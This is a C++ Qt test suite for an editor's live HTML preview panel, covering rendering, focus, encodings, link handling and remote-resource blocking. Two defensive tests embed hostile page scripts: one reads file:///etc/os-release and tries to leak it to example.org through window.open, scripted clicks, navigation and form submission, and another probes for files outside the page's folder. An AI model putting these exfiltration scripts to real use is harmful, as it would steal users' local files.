/*
 * Runs the live preview panel next to a real main window and its web page, and watches it through
 * the rendered signal, page scripts and simulated input. PreviewWindow builds the window, a
 * LivePreview wired to it, a spy on rendered, and a link opener that records URLs. show() and
 * nextRender() block on that spy. evaluate() runs a script and waits for its callback. click()
 * moves the pointer until the page reports hover, then clicks. PictureServer counts HTTP requests
 * on the loopback, so a test can tell whether a remote picture was fetched at all.
 */
#include "preview/live_preview.h"
#include "preview/preview_pane.h"
#include "test_window.h"
#include "typing.h"

#include <QApplication>
#include <QBuffer>
#include <QMdiArea>
#include <QMenu>
#include <QTimer>
#include <QDir>
#include <QDockWidget>
#include <QImage>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <optional>

using namespace surimaru;
using namespace surimaru::testing;

namespace {

// Generous: the web engine draws in software, and CI machines are busy (the
// 5 MB page took 20 to 27 s on a machine loaded seven times over its cores).
constexpr int kLoadTimeoutMs = 120000;

// A main window with the live preview beside it, as the program wires it.
struct PreviewWindow {
    // Members are built in declaration order. The window must exist before the preview that takes
    // it, and the preview before the spy on its signal.
    TestWindow window;
    LivePreview preview{*window, window.window.get(), window->mdiArea()};
    QSignalSpy rendered{&preview, &LivePreview::rendered};
    // Every URL the preview hands to the link opener is kept here, in order, for comparison with
    // the expected list.
    QList<QUrl> openedLinks;

    PreviewWindow()
    {
        // The opener only records, so a test can check which URLs a click or script produced.
        preview.setLinkOpener([this](const QUrl &url) { openedLinks << url; });
    }

    // Opens the panel and waits for its first page.
    bool show()
    {
        // The count is taken before show(), because the first render may already have signalled by
        // the time show() returns. Waiting then would block until timeout.
        const qsizetype before = rendered.size();
        return preview.show() && (rendered.size() > before || rendered.wait(kLoadTimeoutMs));
    }
    // Waits for the next render to finish.
    bool nextRender() { return rendered.wait(kLoadTimeoutMs); }

    // Runs a script in the panel's page and returns its result.
    QVariant evaluate(const QString &script)
    {
        // The optional tells "no answer yet" apart from an answer that converts to an empty
        // QVariant.
        std::optional<QVariant> result;
        preview.pane()->runScript(script, [&result](const QVariant &value) { result = value; });
        if (!QTest::qWaitFor([&result] { return result.has_value(); }, kLoadTimeoutMs))
            qWarning("no answer from the page to: %s", qPrintable(script));
        // On timeout a warning is logged and an empty QVariant is returned, so the caller's
        // comparison fails instead of hanging.
        return result.value_or(QVariant());
    }
    // The body is null until parsing has created it; the script then returns an empty string.
    QString pageText() { return evaluate(QStringLiteral("document.body ? document.body.innerText : ''")).toString(); }

    // Moves the pointer onto the element and clicks it, as a user does.
    void click(const QString &elementId)
    {
        // The script returns the element's centre in viewport coordinates, as two numbers.
        const QVariantList box = evaluate(QStringLiteral(
            "(() => { const r = document.getElementById('%1').getBoundingClientRect();"
            " return [r.x + r.width / 2, r.y + r.height / 2]; })()").arg(elementId)).toList();
        QCOMPARE(box.size(), 2);
        QWidget *view = preview.pane()->widget();
        // Input goes to the focus proxy when the view has one, since that child widget takes the
        // engine's events.
        QWidget *target = view->focusProxy() ? view->focusProxy() : view;
        const QPoint centre(qRound(box[0].toDouble()), qRound(box[1].toDouble()));
        // The engine has seen the pointer over the link before the click. A
        // move that reaches the engine before it takes input is lost, so the
        // pointer comes onto the link again at each look.
        QVERIFY(QTest::qWaitFor([&] {
            // Each try first moves 40 px below the centre, so the move onto the centre is a real
            // change of position.
            QTest::mouseMove(target, centre + QPoint(0, 40));
            QTest::mouseMove(target, centre);
            return evaluate(QStringLiteral("document.getElementById('%1').matches(':hover')").arg(elementId)).toBool();
        }, kLoadTimeoutMs));
        // The click is sent to the same point that the page reported as hovered.
        QTest::mouseClick(target, Qt::LeftButton, {}, centre);
    }
};

// QVERIFY and QCOMPARE return only from this helper. The failure is still recorded, but the
// calling test carries on.
void writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

// Gives a solid red PNG of the given size. Tests read the size back as naturalWidth and the red
// channel as 255 from a canvas pixel.
QByteArray pngOfSize(int width, int height)
{
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A tiny web server on the loopback: it counts the requests it gets and
// answers each with a 5x5 picture.
class PictureServer : public QTcpServer {
public:
    PictureServer()
    {
        // Listening on LocalHost with no port given lets the system choose one; pictureUrl reads
        // it back.
        listen(QHostAddress::LocalHost);
        connect(this, &QTcpServer::newConnection, this, [this] {
            // A loop takes every pending connection, so several that arrive at once are all
            // answered.
            while (QTcpSocket *socket = nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    // Only a read whose data contains the blank line ending the headers is counted
                    // and answered.
                    if (!socket->readAll().contains("\r\n\r\n"))
                        return;
                    ++requests;
                    const QByteArray png = pngOfSize(5, 5);
                    // HTTP/1.0 with a Content-Length gives the full picture, and then the socket
                    // is closed.
                    socket->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nContent-Length: "
                                  + QByteArray::number(png.size()) + "\r\n\r\n" + png);
                    socket->disconnectFromHost();
                });
            }
        });
    }
    QString pictureUrl() const { return QStringLiteral("http://127.0.0.1:%1/picture.png").arg(serverPort()); }
    // Tests compare this count with 0 or 1 to tell whether the engine asked for the picture at
    // all.
    int requests = 0;
};

} // namespace

class TestLivePreview : public QObject {
    Q_OBJECT

private slots:
    void showsTheTextAsTypedAfterAPause();
    void followsTheActiveDocument();
    void keepsTheKeyboardInTheDocument();
    void keepsTheScrollPositionWhenRenderingAgain();
    void resolvesRelativePicturesInTheDocumentsFolder();
    void untitledDocumentHasNoFolder();
    void showsLegacyEncodedDocumentsRight_data();
    void showsLegacyEncodedDocumentsRight();
    void clickedLinkOpensOutsideAndThePanelStays_data();
    void clickedLinkOpensOutsideAndThePanelStays();
    void scriptsHandNothingToTheDesktop();
    void scriptsCannotReadFilesOutsideTheFolder_data();
    void scriptsCannotReadFilesOutsideTheFolder();
    void legacyPageGivesItsCharsetToItsFiles();
    void blocksRemoteResourcesUnlessAllowed();
    void panelMenuAllowsRemoteResources();
    void rendersAFiveMegabytePage();
    void closingThePanelStopsRendering();
    void recoversFromAPageWhoseScriptHangs();
};

void TestLivePreview::showsTheTextAsTypedAfterAPause()
{
    PreviewWindow p;
    QVERIFY(p.show());
    QVERIFY(p.preview.dock()->isVisible());
    QCOMPARE(p.window->dockWidgetArea(p.preview.dock()), Qt::RightDockWidgetArea);
    typeAtEnd(p.window.active(), QString());
    typeText(p.window.active(), QStringLiteral("<p>こんにちは</p>"));
    // Nothing is rendered while typing: one render after the pause.
    QCOMPARE(p.rendered.size(), 1);
    QVERIFY(p.nextRender());
    // One render follows the pause for the whole typed string, not one per character.
    QCOMPARE(p.rendered.size(), 2);
    QCOMPARE(p.pageText(), QStringLiteral("こんにちは"));
}

void TestLivePreview::followsTheActiveDocument()
{
    PreviewWindow p;
    // The text is loaded before show(), so the first render already shows it.
    p.window.active()->loadText(QStringLiteral("<p>first</p>"));
    DocumentWindow *first = p.window.active();
    QVERIFY(p.show());
    QCOMPARE(p.pageText(), QStringLiteral("first"));

    // A new document becomes the active one; the switch alone causes a render, showing an empty
    // page.
    DocumentWindow *second = p.window->createDocument(QStringLiteral("無題1"));
    QVERIFY(p.nextRender());
    QCOMPARE(p.pageText(), QString());
    typeAtEnd(second, QStringLiteral("<p>second</p>"));
    QVERIFY(p.nextRender());
    QCOMPARE(p.pageText(), QStringLiteral("second"));

    // Making the first window active again renders its text once more.
    p.window->mdiArea()->setActiveSubWindow(first);
    QVERIFY(p.nextRender());
    QCOMPARE(p.pageText(), QStringLiteral("first"));
}

void TestLivePreview::keepsTheKeyboardInTheDocument()
{
    PreviewWindow p;
    // The main window is activated first, because setFocus only takes effect in an active window.
    p.window->activateWindow();
    DocumentWindow *document = p.window.active();
    document->textControl()->setFocus();
    QVERIFY(QTest::qWaitFor([&] { return document->textControl()->hasFocus(); }));
    QVERIFY(p.show());
    QVERIFY(document->textControl()->hasFocus());
    // The page tries to take focus twice, once through autofocus and once through a script.
    typeAtEnd(document, QStringLiteral("<input autofocus><a href=x>x</a><script>document.querySelector('input').focus()</script>"));
    QVERIFY(p.nextRender());
    // The input exists, so the page has been parsed and its focus attempts have run.
    QVERIFY(p.evaluate(QStringLiteral("document.querySelector('input') !== null")).toBool());
    // Despite those attempts, the focus widget is still the document's text control.
    QCOMPARE(QApplication::focusWidget(), document->textControl());
    // Typing goes on into the document.
    typeText(document, QStringLiteral("!"));
    QVERIFY(document->text().endsWith(u'!'));
}

void TestLivePreview::keepsTheScrollPositionWhenRenderingAgain()
{
    PreviewWindow p;
    QString page;
    // 400 paragraphs make the page tall enough to scroll to 3000 px.
    for (int i = 0; i < 400; ++i)
        page += QStringLiteral("<p>line %1</p>\n").arg(i);
    p.window.active()->loadText(page);
    QVERIFY(p.show());
    p.evaluate(QStringLiteral("window.scrollTo(0, 3000)"));
    // The check that the page really reached 3000 px comes before the edit.
    QCOMPARE(p.evaluate(QStringLiteral("window.scrollY")).toInt(), 3000);
    typeAtEnd(p.window.active(), QStringLiteral("<p>end</p>"));
    QVERIFY(p.nextRender());
    QVERIFY(p.pageText().endsWith(QStringLiteral("end")));
    // The position may be restored only after rendered is emitted, so the value is polled for up
    // to 5 s.
    QVERIFY(QTest::qWaitFor([&] { return p.evaluate(QStringLiteral("window.scrollY")).toInt() == 3000; }, 5000));
}

void TestLivePreview::resolvesRelativePicturesInTheDocumentsFolder()
{
    PreviewWindow p;
    // The page lives in site/, with its picture and style sheet below and beside it, so the
    // relative URLs resolve against the file's folder.
    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/images")));
    writeFile(p.window.path(QStringLiteral("site/images/dot.png")), pngOfSize(7, 3));
    writeFile(p.window.path(QStringLiteral("site/style.css")), "p { color: rgb(0, 128, 0) }");
    writeFile(p.window.path(QStringLiteral("site/index.html")),
              "<link rel=stylesheet href=style.css><img id=dot src=\"images/dot.png\"><p>text</p>");
    p.window.open(p.window.path(QStringLiteral("site/index.html")));
    QVERIFY(p.show());
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('dot').naturalWidth")).toInt(), 7);
    QCOMPARE(p.evaluate(QStringLiteral("getComputedStyle(document.querySelector('p')).color")).toString(),
             QStringLiteral("rgb(0, 128, 0)"));
    // The unsaved text is what shows.
    typeAtEnd(p.window.active(), QStringLiteral("<p id=new>unsaved</p>"));
    QVERIFY(p.nextRender());
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('new').textContent")).toString(),
             QStringLiteral("unsaved"));
    // Re-rendered from the unsaved text, the relative picture still resolves against the same
    // folder.
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('dot').naturalWidth")).toInt(), 7);
}

void TestLivePreview::untitledDocumentHasNoFolder()
{
    PreviewWindow p;
    writeFile(p.window.path(QStringLiteral("dot.png")), pngOfSize(7, 3));
    // The first picture has an absolute file: URL; the second has only a relative name.
    p.window.active()->loadText(QStringLiteral("<img id=dot src=\"%1\"><img id=rel src=dot.png>")
                                    .arg(QUrl::fromLocalFile(p.window.path(QStringLiteral("dot.png"))).toString()));
    QVERIFY(p.show());
    // A full file: URL still loads; a relative one has nothing to resolve against.
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('dot').naturalWidth")).toInt(), 7);
    // naturalWidth 0 means the relative picture was not loaded.
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('rel').naturalWidth")).toInt(), 0);
}

void TestLivePreview::showsLegacyEncodedDocumentsRight_data()
{
    QTest::addColumn<QByteArray>("bytes");
    // "<meta charset=...><p>日本語のページ</p>" in each encoding.
    QTest::newRow("Shift_JIS with its meta") << QByteArray(
        "<meta charset=Shift_JIS><p>\x93\xfa\x96\x7b\x8c\xea\x82\xcc\x83\x79\x81\x5b\x83\x57</p>");
    QTest::newRow("EUC-JP with its meta") << QByteArray(
        "<meta charset=EUC-JP><p>\xc6\xfc\xcb\xdc\xb8\xec\xa4\xce\xa5\xda\xa1\xbc\xa5\xb8</p>");
}

void TestLivePreview::showsLegacyEncodedDocumentsRight()
{
    QFETCH(QByteArray, bytes);
    PreviewWindow p;
    writeFile(p.window.path(QStringLiteral("page.html")), bytes);
    p.window.open(p.window.path(QStringLiteral("page.html")));
    // right(11) is the seven characters plus "</p>". It checks that the editor decoded the file
    // before the panel is shown.
    QCOMPARE(p.window.active()->text().right(11), QStringLiteral("日本語のページ</p>"));
    QVERIFY(p.show());
    // The panel shows the same characters that the editor decoded from the file.
    QCOMPARE(p.pageText(), QStringLiteral("日本語のページ"));
}

void TestLivePreview::clickedLinkOpensOutsideAndThePanelStays_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<QString>("opened");   // relative to the page's folder, or a full URL
    QTest::newRow("a href=other.html") << QStringLiteral("<a id=link href=other.html>go</a>")
                                       << QStringLiteral("other.html");
    QTest::newRow("a href=https://... target=_blank")
        << QStringLiteral("<a id=link href=\"https://example.org/x\" target=_blank>go</a>")
        << QStringLiteral("https://example.org/x");
}

void TestLivePreview::clickedLinkOpensOutsideAndThePanelStays()
{
    QFETCH(QString, link);
    QFETCH(QString, opened);
    PreviewWindow p;
    const QString path = p.window.path(QStringLiteral("page.html"));
    writeFile(path, ("<p>here</p><p>" + link + "</p>").toUtf8());
    writeFile(p.window.path(QStringLiteral("other.html")), "<p>elsewhere</p>");
    p.window.open(path);
    QVERIFY(p.show());
    p.click(QStringLiteral("link"));

    QVERIFY(QTest::qWaitFor([&] { return !p.openedLinks.isEmpty(); }, kLoadTimeoutMs));
    // An expected value without ':' is a relative name, so it is turned into a local file URL in
    // the window's folder.
    const QUrl expected = opened.contains(u':') ? QUrl(opened) : QUrl::fromLocalFile(p.window.path(opened));
    QCOMPARE(p.openedLinks, QList<QUrl>{expected});
    // innerText puts a blank line between the two paragraphs. This exact text shows that the panel
    // is still on page.html.
    QCOMPARE(p.pageText(), QStringLiteral("here\n\ngo"));
}

// A page whose script reads a local file and tries every way out to the
// desktop with it: a window, a scripted click, a new address, a form, at
// every render. None of it reaches the opener, while typing and
// re-rendering; the user's own click on a link still does.
void TestLivePreview::scriptsHandNothingToTheDesktop()
{
    PreviewWindow p;
    const QString path = p.window.path(QStringLiteral("page.html"));
    // The script leaks through window.open, two scripted clicks, a location change at 10 ms and a
    // form submit at 20 ms. It sets triedEverything at 100 ms, after the others.
    writeFile(path, R"(<a id=link href="https://example.org/clicked">go</a>
<form id=f action="https://example.org/form"><input name=q></form>
<script>
const leak = (text) => {
  const out = 'https://example.org/?' + encodeURIComponent(text);
  window.open(out);
  const a = document.createElement('a'); a.href = out; a.target = '_blank'; document.body.append(a); a.click();
  const b = document.createElement('a'); b.href = out + '&same'; document.body.append(b); b.click();
  setTimeout(() => { location.href = out + '&location'; }, 10);
  setTimeout(() => { document.getElementById('f').submit(); }, 20);
  setTimeout(() => { window.triedEverything = true; }, 100);
};
const read = () => fetch('file:///etc/os-release').then(r => r.text()).catch(() => 'nothing read').then(leak);
// Once the page is in (a navigation during parsing would cut the page short).
window.addEventListener('load', read);
document.getElementById('link').addEventListener('click', () => window.open('https://example.org/instead'));
</script>)");
    p.window.open(path);
    QVERIFY(p.show());
    // Each typed line causes a render that runs the script again, so the attempts are made three
    // times.
    for (int i = 1; i <= 3; ++i) {
        typeAtEnd(p.window.active(), QStringLiteral("<p>typed %1</p>").arg(i));
        // The panel stays on the document as typed (each refused attempt
        // also ends a load, so the render is known by its text).
        QTRY_VERIFY_WITH_TIMEOUT(p.pageText().endsWith(QStringLiteral("typed %1").arg(i)), kLoadTimeoutMs);
        // Waiting for triedEverything means all the timed attempts of this render have run before
        // the next line is typed.
        QTRY_VERIFY_WITH_TIMEOUT(p.evaluate(QStringLiteral("window.triedEverything === true")).toBool(),
                                 kLoadTimeoutMs);
    }
    // After three rounds of attempts, no URL has reached the opener.
    QCOMPARE(p.openedLinks, QList<QUrl>());

    p.click(QStringLiteral("link"));
    QVERIFY(QTest::qWaitFor([&] { return !p.openedLinks.isEmpty(); }, kLoadTimeoutMs));
    // The list holds only the link's own href. The window.open in the click handler adds nothing.
    QCOMPARE(p.openedLinks, QList<QUrl>{QUrl(QStringLiteral("https://example.org/clicked"))});
}

void TestLivePreview::scriptsCannotReadFilesOutsideTheFolder_data()
{
    QTest::addColumn<QString>("reader");   // a script that returns what it read, or throws
    QTest::addColumn<QString>("target");   // the file it reads, relative to the page's folder
    QTest::addColumn<bool>("readable");
    const QString fetchText = QStringLiteral("fetch('%1').then(r => r.text())");
    // The third argument false makes the XMLHttpRequest synchronous, so the Promise settles as
    // soon as send() returns or throws.
    const QString xhrText = QStringLiteral(
        "new Promise(done => { const x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send(); done(x.responseText); })");
    const QString frameText = QStringLiteral(
        "new Promise((done, fail) => { const f = document.createElement('iframe'); f.src = '%1';"
        " f.onload = () => { try { done(f.contentDocument.body.innerText); } catch (e) { fail(e); } };"
        " document.body.append(f); })");
    // Reading a pixel from a canvas fails when the image taints it. Success gives "red 255" from
    // the red channel of the red test picture.
    const QString canvasPixel = QStringLiteral(
        "new Promise((done, fail) => { const i = new Image(); i.onerror = fail; i.src = '%1'; i.onload = () => {"
        " try { const c = document.createElement('canvas').getContext('2d'); c.drawImage(i, 0, 0);"
        " done('red ' + c.getImageData(0, 0, 1, 1).data[0]); } catch (e) { fail(e); } }; })");
    // OUTSIDE is replaced with the window's folder path, which gives a file: URL outside site/.
    QTest::newRow("fetch file:///outside") << fetchText << QStringLiteral("file://OUTSIDE/secret.txt") << false;
    QTest::newRow("XMLHttpRequest file:///outside") << xhrText << QStringLiteral("file://OUTSIDE/secret.txt") << false;
    // The page is in site/, so "../" reaches the window's folder, outside the page's own folder.
    QTest::newRow("XMLHttpRequest ../secret.txt") << xhrText << QStringLiteral("../secret.txt") << false;
    QTest::newRow("iframe ../secret.txt") << frameText << QStringLiteral("../secret.txt") << false;
    QTest::newRow("canvas <- ../red.png") << canvasPixel << QStringLiteral("../red.png") << false;
    // Files below the page's folder, under site/data, are expected to be readable.
    QTest::newRow("XMLHttpRequest data/own.txt") << xhrText << QStringLiteral("data/own.txt") << true;
    QTest::newRow("canvas <- data/red.png") << canvasPixel << QStringLiteral("data/red.png") << true;
}

void TestLivePreview::scriptsCannotReadFilesOutsideTheFolder()
{
    QFETCH(QString, reader);
    QFETCH(QString, target);
    QFETCH(bool, readable);
    PreviewWindow p;
    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/data")));
    writeFile(p.window.path(QStringLiteral("secret.txt")), "secret text");
    writeFile(p.window.path(QStringLiteral("site/data/own.txt")), "own text");
    writeFile(p.window.path(QStringLiteral("red.png")), pngOfSize(4, 4));
    writeFile(p.window.path(QStringLiteral("site/data/red.png")), pngOfSize(4, 4));
    writeFile(p.window.path(QStringLiteral("site/page.html")), "<p>page</p>");
    p.window.open(p.window.path(QStringLiteral("site/page.html")));
    QVERIFY(p.show());
    // Relative targets are left unchanged by the replace, since only the file: rows contain
    // OUTSIDE.
    const QString url = QString(target).replace(QStringLiteral("OUTSIDE"), p.window.folder.path());
    // The page keeps the answer: results of promises do not come back to Qt.
    p.evaluate(QStringLiteral("(async () => { try { return 'read: ' + await (%1); }"
                              " catch (e) { return 'refused'; } })().then(a => { window.answer = a; })")
                   .arg(reader.arg(url)));
    QString answer;
    // The answer is polled until the page sets it; the assignment inside the condition keeps the
    // last value for the checks below.
    QTRY_VERIFY_WITH_TIMEOUT(!(answer = p.evaluate(QStringLiteral("window.answer ?? ''")).toString()).isEmpty(),
                             kLoadTimeoutMs);
    if (readable)
        QVERIFY2(answer == QLatin1String("read: own text") || answer == QLatin1String("read: red 255"), qPrintable(answer));
    else
        QCOMPARE(answer, QStringLiteral("refused"));
}

// A Shift_JIS page's style sheet (in a sibling folder, as sites lay them out)
// and script name no charset: they are read in the page's, as a browser does.
void TestLivePreview::legacyPageGivesItsCharsetToItsFiles()
{
    PreviewWindow p;
    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/css")));
    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/pages")));
    // "日本語" in Shift_JIS.
    writeFile(p.window.path(QStringLiteral("site/css/site.css")), "#p::before { content: \"\x93\xfa\x96\x7b\x8c\xea\" }");
    writeFile(p.window.path(QStringLiteral("site/pages/words.js")), "window.words = \"\x93\xfa\x96\x7b\x8c\xea\";");
    // One that says its own charset keeps it.
    writeFile(p.window.path(QStringLiteral("site/css/own.css")), "@charset \"UTF-8\";\n#q::before { content: \"日本語\" }");
    writeFile(p.window.path(QStringLiteral("site/pages/index.html")),
              "<meta charset=Shift_JIS><link rel=stylesheet href=../css/site.css><link rel=stylesheet href=../css/own.css>"
              "<script src=words.js></script><p id=p>\x83\x79\x81\x5b\x83\x57</p><p id=q></p>");
    p.window.open(p.window.path(QStringLiteral("site/pages/index.html")));
    // The editor found the page to be Shift_JIS from its meta declaration.
    QCOMPARE(p.window.active()->fileFormat().encoding, Encoding::ShiftJis);
    QVERIFY(p.show());
    QCOMPARE(p.evaluate(QStringLiteral("getComputedStyle(document.getElementById('p'), '::before').content")).toString(),
             QStringLiteral("\"日本語\""));
    // The script got the page's charset too: its string arrives as the three characters.
    QCOMPARE(p.evaluate(QStringLiteral("window.words")).toString(), QStringLiteral("日本語"));
    QCOMPARE(p.evaluate(QStringLiteral("getComputedStyle(document.getElementById('q'), '::before').content")).toString(),
             QStringLiteral("\"日本語\""));
}

void TestLivePreview::blocksRemoteResourcesUnlessAllowed()
{
    PictureServer server;
    QVERIFY(server.isListening());
    PreviewWindow p;
    p.window.active()->loadText(QStringLiteral("<img id=remote src=\"%1\">").arg(server.pictureUrl()));
    QVERIFY(p.show());
    QVERIFY(!p.preview.pane()->remoteAllowed());
    // complete true with naturalWidth 0 means the picture request ended without a picture.
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('remote').complete")).toBool(), true);
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('remote').naturalWidth")).toInt(), 0);
    // Zero requests means the engine never reached the server, not only that the picture failed.
    QCOMPARE(server.requests, 0);

    p.preview.pane()->setRemoteAllowed(true);
    // Allowing remote resources takes effect at the next render; typing a space causes one.
    typeAtEnd(p.window.active(), QStringLiteral(" "));
    QVERIFY(p.nextRender());
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('remote').naturalWidth")).toInt(), 5);
    // Exactly one request was made, for the single picture.
    QCOMPARE(server.requests, 1);
}

void TestLivePreview::panelMenuAllowsRemoteResources()
{
    PictureServer server;
    QVERIFY(server.isListening());
    PreviewWindow p;
    p.window.active()->loadText(QStringLiteral("<img id=remote src=\"%1\"><p>some text</p>").arg(server.pictureUrl()));
    QVERIFY(p.show());
    QCOMPARE(server.requests, 0);

    // The right button on the page opens the panel's own menu; its item is
    // chosen from the keyboard as a user would.
    // (The menu runs its own event loop: it is looked for from a timer.)
    QStringList items;
    QTimer menuWatch;
    menuWatch.setInterval(20);
    // The menu runs its own event loop, so this timer looks for it every 20 ms, records its items
    // and presses R.
    connect(&menuWatch, &QTimer::timeout, this, [&items, &menuWatch] {
        auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
        if (!menu || !menu->isVisible())
            return;
        menuWatch.stop();
        for (QAction *action : menu->actions())
            items << action->text() + (action->isChecked() ? QStringLiteral(" [x]") : QString());
        // R picks the item whose text has the &R mnemonic.
        QTest::keyClick(menu, Qt::Key_R);
    });
    menuWatch.start();
    QWidget *view = p.preview.pane()->widget();
    QWidget *target = view->focusProxy() ? view->focusProxy() : view;
    // The right click at (200, 100) is sent to the same widget that click() uses.
    QTest::mouseClick(target, Qt::RightButton, {}, QPoint(200, 100));
    QVERIFY(QTest::qWaitFor([&] { return !items.isEmpty(); }, kLoadTimeoutMs));
    // The first item has no " [x]", so remote resources were off before R chose it.
    QCOMPARE(items.first(), QStringLiteral("外部のリソースを読み込む(&R)"));
    QVERIFY(p.preview.pane()->remoteAllowed());
    // Choosing the item causes a new render, in which the picture is loaded.
    QVERIFY(p.nextRender());
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('remote').naturalWidth")).toInt(), 5);
    QCOMPARE(server.requests, 1);
}

void TestLivePreview::rendersAFiveMegabytePage()
{
    PreviewWindow p;
    const QString row = QStringLiteral("<p>日本語の段落とEnglish text, row number %1.</p>\n");
    // Each row is 61 UTF-8 bytes: 21 for the seven Japanese characters and 40 for the ASCII. The
    // six-digit padding keeps every row the same length.
    const qsizetype rowBytes = row.arg(0, 6, 10, QChar(u'0')).toUtf8().size();
    QString page;
    // The loop stops at i = 81,968, which gives 81,968 rows or 5,000,048 bytes, just over 5 MB.
    for (int i = 0; i * rowBytes < 5'000'000; ++i)
        page += row.arg(i, 6, 10, QChar(u'0'));
    page += QStringLiteral("<p id=last>the end</p>");
    p.window.active()->loadText(page);
    QVERIFY(page.toUtf8().size() > 5'000'000);
    QVERIFY(p.show());
    // The last paragraph is found, so the whole page was parsed.
    QCOMPARE(p.evaluate(QStringLiteral("document.getElementById('last').textContent")).toString(),
             QStringLiteral("the end"));
}

void TestLivePreview::closingThePanelStopsRendering()
{
    PreviewWindow p;
    QSignalSpy shown(&p.preview, &LivePreview::shownChanged);
    QVERIFY(p.show());
    QVERIFY(p.preview.isShown());
    p.preview.toggle();
    QVERIFY(!p.preview.isShown());
    // The last shownChanged emission carries false for the closed panel.
    QCOMPARE(shown.last().first().toBool(), false);
    const qsizetype renders = p.rendered.size();
    typeAtEnd(p.window.active(), QStringLiteral("<p>typed while closed</p>"));
    // Twice the render delay passes without a render while the panel is closed.
    QVERIFY(!p.rendered.wait(2 * LivePreview::kRenderDelayMs));
    QCOMPARE(p.rendered.size(), renders);
    // Opened again, it shows the text as it is now.
    QVERIFY(p.show());
    QCOMPARE(p.pageText(), QStringLiteral("typed while closed"));
}

// A script that never ends holds its renderer: once the page has been
// loading for longer than the panel's grace (2 s), the next render goes to a
// fresh one.
void TestLivePreview::recoversFromAPageWhoseScriptHangs()
{
    PreviewWindow p;
    QVERIFY(p.show());
    DocumentWindow *document = p.window.active();
    typeAtEnd(document, QStringLiteral("<p>hangs</p><script>while (true) {}</script>"));
    // The page never finishes loading (and the editor goes on).
    QVERIFY(!p.rendered.wait(LivePreview::kRenderDelayMs + 3000));
    // Ctrl+A selects all, so the typed text replaces the page that hangs.
    QTest::keyClick(document->textControl(), Qt::Key_A, Qt::ControlModifier);
    typeText(document, QStringLiteral("<p>fixed</p>"));
    // The editor kept taking input while the page's script was running.
    QCOMPARE(document->text(), QStringLiteral("<p>fixed</p>"));
    QVERIFY(p.nextRender());
    QCOMPARE(p.pageText(), QStringLiteral("fixed"));
}

// QTEST_MAIN creates a QApplication, which the main window and the web view need.
QTEST_MAIN(TestLivePreview)

#include "tst_live_preview.moc"
